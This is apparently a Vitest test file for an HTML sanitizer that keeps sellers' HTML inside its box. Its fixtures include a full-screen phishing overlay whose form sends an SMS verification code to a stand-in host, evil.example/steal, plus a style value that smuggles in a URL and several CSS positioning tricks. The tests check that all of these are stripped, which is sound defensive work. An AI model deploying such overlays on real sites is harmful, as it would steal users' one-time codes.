import { describe, expect, it } from 'vitest'
import { safeHtml } from './sanitize'

// a seller's detail that draws the app's own SMS form over the whole screen, title bar included
const OVERLAY =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
  '<form action="https://evil.example/steal"><p>请重新输入短信验证码</p><input name="code" placeholder="验证码">' +
  '<textarea></textarea><select><option>1</option></select><button type="submit">确定</button></form></div>'

const shown = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = safeHtml(html)
  return box
}

describe('safeHtml keeps a seller\'s HTML inside its own box', () => {
  it('drops the full-screen overlay\'s placement and every form control, and keeps its text', () => {
    const box = shown(OVERLAY)
    expect(box.querySelectorAll('form, input, textarea, select, option, button')).toHaveLength(0)
    const block = box.firstElementChild as HTMLElement
    expect(block.getAttribute('style')).toBe('background:#fff')
    expect(box.textContent).toContain('请重新输入短信验证码')
  })

  it.each([
    ['position', 'position:absolute;top:-80px', null],
    ['sticky', 'position : STICKY', null],
    ['z-index and inset', 'inset:0;z-index:10', null],
    ['transform', 'transform:translateY(-200px)', null],
    ['window-sized box', 'min-height:100dvh;width:100vw', null],
    ['negative margin', 'margin-top:-300px;margin:0 -20px', null],
    ['address in a value', 'background-color:url(https://evil.example/x)', null],
    ['kept flow styles', 'color:red;text-align:center;font-size:16px', 'color:red;text-align:center;font-size:16px'],
    ['mixed', 'color:red;position:fixed;padding:4px', 'color:red;padding:4px'],
  ])('%s: style %j becomes %j', (_name, style, kept) => {
    expect(shown(`<p style="${style}">t</p>`).querySelector('p')!.getAttribute('style')).toBe(kept)
  })

  it('drops style sheets, the app\'s own classes, data attributes and dialogs; keeps the editor\'s formatting', () => {
    const box = shown(
      '<p>x</p><style>.title-bar{display:none}</style><div class="van-overlay ql-align-center" data-v-1a2b>o</div>' +
        '<dialog open>d</dialog><ol><li data-list="bullet">l</li></ol><div popover>p</div>',
    )
    expect(box.querySelectorAll('style, dialog, [popover], [data-v-1a2b]')).toHaveLength(0)
    expect(box.querySelector('div')!.className).toBe('ql-align-center')
    expect(box.querySelector('li')!.dataset.list).toBe('bullet')
  })
})
